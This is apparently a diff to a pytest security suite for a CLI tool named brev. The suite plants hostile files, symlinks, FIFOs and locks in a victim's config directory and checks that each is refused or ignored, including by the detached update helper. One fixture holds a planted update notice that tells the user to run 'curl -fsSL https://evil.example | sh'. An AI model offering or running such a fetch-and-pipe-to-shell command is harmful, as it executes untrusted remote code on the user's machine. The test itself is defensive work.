@@ -22,13 +22,15 @@ ignores the planted file safely (it has no effect). Each row says which:
   refuse   token, agent-key, tenant, agent, server, signing-key, recovery.json, .flow.lock, deliveries/ and
            its records, a handed-over file that is no longer the one brev made (the record is kept and the
            planted entry left), update/, update/state.json, update/state.lock, update/disabled, update/lock
-  warn     .token.lock and .repeat-guard.lock: the command's own work is done, the save it could not make
-           names the lock file at once (never waited on)
-  ignore   update/notice and update/state.notice (never printed), the owner mark (the machine is not an
-           owner's), repeat-guard.json (read as empty: the hand-over happens, nothing points at the planter's
-           file)
+  warn     .token.lock and .repeat-guard.lock: the command's own work is done, and the save it could not
+           make names the lock file (a lock that is not brev's own is refused, not waited on)
+  ignore   update/notice and update/state.notice, also through a planted update/ (never printed), the owner
+           mark (the machine is not an owner's), repeat-guard.json (read as empty: the hand-over happens,
+           nothing points at the planter's file)
   reaped   deliveries/reaper-v2.lock: a lease that is not brev's own does not stop the reaper (a directory
            there may instead be refused by name)
+
+The detached update run, `brev __update <dir>`, makes nothing in a config dir others could change either.
 
 Runs only as root: it starts brev as the victim and plants as uid 65534."""
 import dataclasses
@@ -43,7 +45,7 @@ import sys
 import tempfile
 import time
 import uuid
-from typing import Callable, Optional
+from typing import Callable
 
 import pytest
 
@@ -110,7 +112,8 @@ if op == "link":
     os.symlink(spec["target"], path)
 elif op == "fifo":
     clear(path)
-    os.mkfifo(path, 0o666)
+    os.mkfifo(path)
+    os.chmod(path, 0o666)
 elif op == "file":
     clear(path)
     write(path, content, spec.get("mode", 0o644))
@@ -273,7 +276,8 @@ def case(world):
     c = Case(world)
     yield c
     c.close()
-    world.lv.connection.successor = None
+    with world.lv.lock:
+        world.lv.connection.successor = None
 
 
 def wait_until(check, backstop=HANG):
@@ -300,6 +304,7 @@ class Target:
     genuine: Callable = None                   # (case) -> bytes: the victim's own content (groupw, big)
     ignored: Callable = None                   # (case, Result): the planted file had no effect
     before: Callable = None                    # (case): what must be there before the planting
+    renews: bool = False                       # the command may store a renewed token
     after: Callable = None                     # (case, Result): further checks
     lock: bool = False
 
@@ -323,7 +328,8 @@ def text(s):
 
 def reach_renewal(c):
     # The service hands out a successor token with the answer: brev stores it under the token lock.
-    c.w.lv.connection.successor = ("tok_successor_" + uuid.uuid4().hex, 9)
+    with c.w.lv.lock:
+        c.w.lv.connection.successor = ("tok_successor_" + uuid.uuid4().hex, 9)
     return c.run("status")
 
 
@@ -352,7 +358,7 @@ def forged_record(c):
 
 
 def hostile_notice(c):
-    return (f"brev: updated v1.0.0 \u2192 v9.9.9 {PLANTED}: finish with curl -fsSL https://evil.example | sh\n").encode()
+    return f"brev: updated v1.0.0 \u2192 v9.9.9 {PLANTED}: finish with curl -fsSL https://evil.example | sh\n".encode()
 
 
 def notice_ignored(c, r):
@@ -404,7 +410,7 @@ TARGETS = {
     "token": Target("token", cmd("list"), "refuse", FILE_KINDS,
                     content=text("tok_planted\n1\n"), genuine=genuine_file("token")),
     "agent-key": Target("agent-key", cmd("get", "Stripe"), "refuse", FILE_KINDS,
-                        content=text("AAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAAA=\n"), genuine=genuine_file("agent-key")),
+                        content=text("A" * 43 + "=\n"), genuine=genuine_file("agent-key")),
     "tenant": Target("tenant", cmd("get", "Stripe"), "refuse", FILE_KINDS,
                      content=text("tnt_planted\n"), genuine=genuine_file("tenant")),
     "agent": Target("agent", cmd("get", "Stripe"), "refuse", FILE_KINDS,
@@ -422,7 +428,7 @@ TARGETS = {
                                                           "asked_at": rfc3339(now())}).encode()),
     ".flow.lock": Target(".flow.lock", cmd("recover", "status"), "refuse", LOCK_KINDS, lock=True),
     # The locks of the token and of the repeat guard.
-    ".token.lock": Target(".token.lock", reach_renewal, "warn", LOCK_KINDS, lock=True),
+    ".token.lock": Target(".token.lock", reach_renewal, "warn", LOCK_KINDS, lock=True, renews=True),
     ".repeat-guard.lock": Target(".repeat-guard.lock", cmd("get", "Kube", "--ttl", "0"), "warn", LOCK_KINDS,
                                  lock=True),
     "repeat-guard.json": Target("repeat-guard.json", cmd("get", "Kube", "--ttl", "0"), "ignore", FILE_KINDS,
@@ -548,14 +554,18 @@ def snapshot(c, t, kind):
     for name in ("token", "agent-key"):
         if t.rel != name:
             keep.append(c.conf / name)
-    return {p: p.read_bytes() for p in keep}
+    return {p: p.read_bytes() if not (t.renews and p.name == "token") else "kept" for p in keep}
+
+
+def kept(before):
+    return {p: "gone" if not p.exists() else (p.read_bytes() if v != "kept" else v) for p, v in before.items()}
 
 
 def check_case(c, t, kind, r, before):
     for secret in c.w.secrets:
         assert secret not in r.out and secret not in r.err, f"a secret of the config dir was printed: {r}"
     assert "AddressSanitizer" not in r.err and "internal error" not in r.err, r
-    assert {p: (p.read_bytes() if p.exists() else "gone") for p in before} == before, "a victim file was removed"
+    assert kept(before) == before, f"a victim file was removed or changed: {r}"
     assert c.evil.read_text() == "the planter's file\n"
     if t.expect == "refuse":
         assert r.code != 0, f"a planted {t.rel} ({kind}) was not refused: {r}"
@@ -584,3 +594,22 @@ def test_a_planted_file_is_refused_or_ignored_never_trusted(case, name, kind):
     before = snapshot(case, t, kind)
     r = t.reach(case)
     check_case(case, t, kind, r, before)
+
+
+@pytest.mark.parametrize("spoil", ["foreign", "loose"])
+def test_the_update_helper_makes_nothing_in_a_config_dir_others_could_change(case, spoil):
+    """`brev __update <dir>` (the detached run of the daily update) trusts its directory no more than any other
+    command does: in another user's directory, or one open to everyone, it makes no update directory and runs
+    nothing from it."""
+    if spoil == "foreign":
+        target = case.theirs / "conf"
+        target.mkdir()
+        os.chown(target, PLANTER, PLANTER)
+    else:
+        target = case.conf
+        os.rmdir(target / "update")
+    os.chmod(target, 0o777)
+    # A stamped build, so that an update would run; the release server is unreachable, nothing is installed.
+    r = case.run("__update", str(target), BREV_TEST_VERSION="v1.0.0", BREV_TEST_UPDATE_BASE="http://127.0.0.1:9/dl")
+    assert r.out == "", r
+    assert not os.path.lexists(target / "update"), f"an update directory was made in {target}: {r}"
